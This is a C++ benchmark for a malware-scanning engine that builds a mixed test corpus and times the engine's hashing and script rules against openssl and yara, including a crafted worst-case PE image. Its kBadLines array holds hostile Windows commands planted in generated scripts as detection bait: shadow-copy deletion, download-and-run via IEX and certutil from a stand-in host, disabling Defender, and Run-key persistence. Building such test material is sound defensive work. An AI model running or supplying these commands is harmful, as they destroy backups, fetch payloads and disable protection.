// kes_engine_bench make <dir> <pe file>...   builds the mixed corpus
// kes_engine_bench run <dir>                 times the engine, openssl and yara
// kes_engine_bench worst <dir>               only the crafted worst-case image
//
// The engine scans one file after another, as a scan run does. The floor is
// `openssl dgst -sha256` over the same files in one process (it uses the
// processor's SHA instructions, as the engine's OpenSSL hashing does). The
// script rules alone are compared with `yara -p 1` running the same eight
// patterns over the same script files. Every figure is the best of three
// runs over a warm page cache.
#include <sys/resource.h>

#include <algorithm>
#include <chrono>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <random>
#include <string>
#include <vector>

#include "core/cmd.h"
#include "engine/scan.h"
#include "tests/engine/pe_builder.h"

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using Clock = std::chrono::steady_clock;

namespace {

// The process's peak resident memory so far.
long peakKiB() {
  rusage u{};
  getrusage(RUSAGE_SELF, &u);
  return u.ru_maxrss;
}

void write(const fs::path& p, std::string_view data) {
  std::ofstream out(p, std::ios::binary);
  out.write(data.data(), static_cast<std::streamsize>(data.size()));
}

std::string randomText(std::mt19937& gen, std::size_t n) {
  std::string s(n, '\0');
  for (auto& c : s) c = static_cast<char>(gen());
  return s;
}

std::string prose(std::mt19937& gen, std::size_t n) {
  static const char* words[] = {"the",  "scan", "file",   "report", "window", "user",  "folder",
                                "echo", "set",  "path",   "value",  "config", "update", "backup",
                                "data", "line", "result", "system", "local",  "app"};
  std::string s;
  while (s.size() < n) {
    s += words[gen() % 20];
    s += gen() % 12 == 0 ? "\r\n" : " ";
  }
  return s;
}

const char* kBadLines[] = {
    "vssadmin delete shadows /all /quiet",
    "powershell -NoP -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIAA=",
    "IEX (iwr http://example.invalid/a.ps1)",
    "certutil -urlcache -split -f http://example.invalid/a.exe a.exe",
    "[System.Convert]::FromBase64String($p)",
    "Set-MpPreference -DisableRealtimeMonitoring $true",
    "reg add HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run /v u /d c:\\u.exe",
    "Start-Process x.exe -WindowStyle Hidden",
};

int make(const fs::path& dir, const std::vector<std::string>& peFiles) {
  std::mt19937 gen(2024);
  fs::create_directories(dir / "pe");
  fs::create_directories(dir / "scripts");
  fs::create_directories(dir / "data");
  fs::create_directories(dir / "big");
  int count = 0;
  // Real PE files under executable names (and a few behind a document name).
  const char* peExt[] = {"exe", "dll", "scr", "txt"};
  for (int copy = 0; count < 300 && !peFiles.empty(); ++copy) {
    for (const auto& f : peFiles) {
      auto name = fs::path(f).stem().string() + "-" + std::to_string(copy) + "." + peExt[copy % 4];
      fs::copy_file(f, dir / "pe" / name, fs::copy_options::overwrite_existing);
      if (++count >= 300) break;
    }
  }
  // Scripts of every kind, some with one dangerous line, some UTF-16.
  const char* scriptExt[] = {"bat", "cmd", "ps1", "vbs", "js", "hta", "wsf", "reg", "lnk", "jse"};
  for (int i = 0; i < 800; ++i) {
    std::string body = prose(gen, 200 + gen() % (i % 50 == 0 ? 400000 : 30000));
    if (i % 3 == 0) {
      auto at = gen() % body.size();
      body.insert(at, std::string("\r\n") + kBadLines[gen() % 8] + "\r\n");
    }
    if (i % 40 == 0) {
      std::string wide = "\xFF\xFE";
      for (char c : body) wide += {c, '\0'};
      body = std::move(wide);
    }
    if (i % 10 == 8) body = std::string("L\0\0\0", 4) + randomText(gen, 300) + body;  // shortcut-like binary
    write(dir / "scripts" / ("s" + std::to_string(i) + "." + scriptExt[i % 10]), body);
  }
  // Ordinary data: text, random bytes, pictures, archives.
  const char* dataExt[] = {"txt", "bin", "jpg", "zip", "json", "pdf", "docx", "png"};
  for (int i = 0; i < 950; ++i) {
    const std::size_t n = 512 + gen() % (i % 25 == 0 ? 1500000 : 120000);
    const bool text = i % 8 == 0 || i % 8 == 4;
    write(dir / "data" / ("d" + std::to_string(i) + "." + dataExt[i % 8]),
          text ? prose(gen, n) : randomText(gen, n));
  }
  // A few large files of tens of MiB; one starts like an executable.
  const std::size_t mib = 1 << 20;
  write(dir / "big" / "archive.zip", randomText(gen, 40 * mib));
  write(dir / "big" / "video.mp4", randomText(gen, 30 * mib));
  write(dir / "big" / "disk.iso", randomText(gen, 25 * mib));
  write(dir / "big" / "setup.exe", "MZ" + randomText(gen, 20 * mib));
  std::printf("corpus: %d PE copies, 800 scripts, 950 data files, 4 large files in %s\n", count,
              dir.string().c_str());
  return 0;
}

struct Files {
  std::vector<std::string> paths;
  std::uint64_t bytes = 0;
};

Files list(const fs::path& dir, bool scriptsOnly) {
  Files out;
  for (const auto& e : fs::recursive_directory_iterator(dir)) {
    if (!e.is_regular_file()) continue;
    const std::string p = e.path().string();
    if (scriptsOnly) {
      const std::string ext = kes::extensionOf(p);
      if (!kes::isScriptExtension(ext) && ext != "lnk") continue;
    }
    out.paths.push_back(p);
    out.bytes += e.file_size();
  }
  std::sort(out.paths.begin(), out.paths.end());
  return out;
}

template <typename F>
double bestOfThree(F&& f) {
  double best = 1e100;
  for (int i = 0; i < 3; ++i) {
    auto t0 = Clock::now();
    f();
    best = std::min(best, std::chrono::duration<double>(Clock::now() - t0).count());
  }
  return best;
}

void row(const char* what, const Files& f, double seconds) {
  std::printf("  %-34s %6zu files %9.1f MB %8.3f s %10.0f files/s %8.1f MB/s\n", what, f.paths.size(),
              static_cast<double>(f.bytes) / 1e6, seconds, static_cast<double>(f.paths.size()) / seconds,
              static_cast<double>(f.bytes) / 1e6 / seconds);
}

// The eight script patterns as YARA rules: YARA takes the case flag after the
// pattern instead of "(?i)", and a slash inside it must be escaped.
std::string yaraRules() {
  std::string out;
  for (const auto& r : kes::scriptRules()) {
    std::string_view p = r.Pattern;
    if (p.starts_with("(?i)")) p.remove_prefix(4);
    std::string escaped;
    for (char c : p) {
      if (c == '/') escaped += '\\';
      escaped += c;
    }
    out += "rule " + std::string(r.Code) + " {\n  strings:\n    $a = /" + escaped +
           "/i\n  condition:\n    $a\n}\n";
  }
  return out;
}

// The crafted image that once cost minutes: 60,000 sections over one block,
// a million imports of one 512-character name. Time against hashing the
// same file, and the process's peak memory before and after the scan (the
// hash runs first, so its own buffers are already in the first figure).
int worstCase(const fs::path& dir) {
  kes::SignatureQuery none = [](const std::string&) { return std::optional<kes::SignatureAnswer>(); };
  fs::create_directories(dir);
  const fs::path worst = dir / "worst-case.exe";
  {
    const auto bytes = kes::test::craftedWorstCase();
    write(worst, std::string_view(reinterpret_cast<const char*>(bytes.data()), bytes.size()));
  }
  const Files one{{worst.string()}, static_cast<std::uint64_t>(fs::file_size(worst))};
  const double worstHash = bestOfThree([&] { (void)kes::hashFile(worst.string()); });
  const long before = peakKiB();
  const double worstScan = bestOfThree([&] { (void)kes::scanFile(worst.string(), none); });
  const long after = peakKiB();
  std::printf("the worst-case image (crafted section and import tables):\n");
  row("kes scanFile worst-case.exe", one, worstScan);
  row("kes hashFile worst-case.exe", one, worstHash);
  std::printf("  scan/hash time: %.1fx; peak memory %.1f MiB before the scans, %.1f MiB after\n",
              worstScan / worstHash, static_cast<double>(before) / 1024, static_cast<double>(after) / 1024);
  return 0;
}

int run(const fs::path& dir) {
  const Files all = list(dir, false);
  const Files scripts = list(dir, true);
  if (all.paths.empty()) return std::fprintf(stderr, "no files in %s\n", dir.string().c_str()), 1;
  for (const auto& p : all.paths) (void)kes::hashFile(p);  // warm the page cache

  // PowerShell does not exist here; the signature step gets no answer, as on
  // a machine where the query fails. The count shows how often it was asked.
  std::size_t asked = 0, errors = 0, flagged = 0;
  kes::SignatureQuery none = [&](const std::string&) {
    ++asked;
    return std::optional<kes::SignatureAnswer>();
  };
  const double engine = bestOfThree([&] {
    asked = errors = flagged = 0;
    for (const auto& p : all.paths) {
      auto r = kes::scanFile(p, none);
      if (!r) ++errors;
      else if (*r && (*r)->Verdict != "clean") ++flagged;
    }
  });
  std::vector<std::string> args = {"dgst", "-sha256"};
  args.insert(args.end(), all.paths.begin(), all.paths.end());
  bool opensslOk = true;
  const double openssl = bestOfThree([&] { opensslOk = kes::runCmd(600s, "openssl", args).ok() && opensslOk; });

  const double hashOnly = bestOfThree([&] {
    for (const auto& p : all.paths) (void)kes::hashFile(p);
  });

  std::printf("scanFile one file after another vs. openssl dgst -sha256 over the same files:\n");
  row("kes scanFile", all, engine);
  row("kes hashFile alone", all, hashOnly);
  row(opensslOk ? "openssl dgst -sha256" : "openssl dgst -sha256 (FAILED)", all, openssl);
  std::printf("  engine/openssl throughput: %.1f%%  (%zu not clean, %zu signature queries, %zu errors)\n\n",
              100.0 * openssl / engine, flagged, asked, errors);

  // Script rules alone: read (up to 2 MiB) and match, as analyzeScript does.
  std::size_t hits = 0;
  const double rules = bestOfThree([&] {
    hits = 0;
    for (const auto& p : scripts.paths) {
      kes::FileResult r;
      kes::analyzeScript(r, p);
      hits += r.Findings.size();
    }
  });
  const fs::path rulesFile = dir.parent_path() / "script-rules.yar";
  const fs::path listFile = dir.parent_path() / "script-list.txt";
  write(rulesFile, yaraRules());
  {
    std::ofstream l(listFile);
    for (const auto& p : scripts.paths) l << p << '\n';
  }
  std::size_t yaraHits = 0;
  bool yaraOk = true;
  const double yara = bestOfThree([&] {
    auto r = kes::runCmd(600s, "yara", {"-p", "1", "-w", "--scan-list", rulesFile.string(), listFile.string()});
    yaraOk = r.ok() && yaraOk;
    yaraHits = static_cast<std::size_t>(std::count(r.out.begin(), r.out.end(), '\n'));
  });
  std::printf("script rules alone vs. yara -p 1 with the same eight patterns:\n");
  row("kes analyzeScript", scripts, rules);
  row(yaraOk ? "yara -p 1" : "yara -p 1 (FAILED)", scripts, yara);
  std::printf("  kes/yara speed: %.2fx  (rule hits: kes %zu, yara %zu)\n\n", yara / rules, hits, yaraHits);

  return worstCase(dir.parent_path());
}

}  // namespace

int main(int argc, char** argv) {
  const std::vector<std::string> a(argv + 1, argv + argc);
  if (a.size() >= 2 && a[0] == "make") return make(a[1], {a.begin() + 2, a.end()});
  if (a.size() == 2 && a[0] == "run") return run(a[1]);
  if (a.size() == 2 && a[0] == "worst") return worstCase(a[1]);
  std::fprintf(stderr, "usage: kes_engine_bench make <dir> <pe file>... | run <dir> | worst <dir>\n");
  return 2;
}
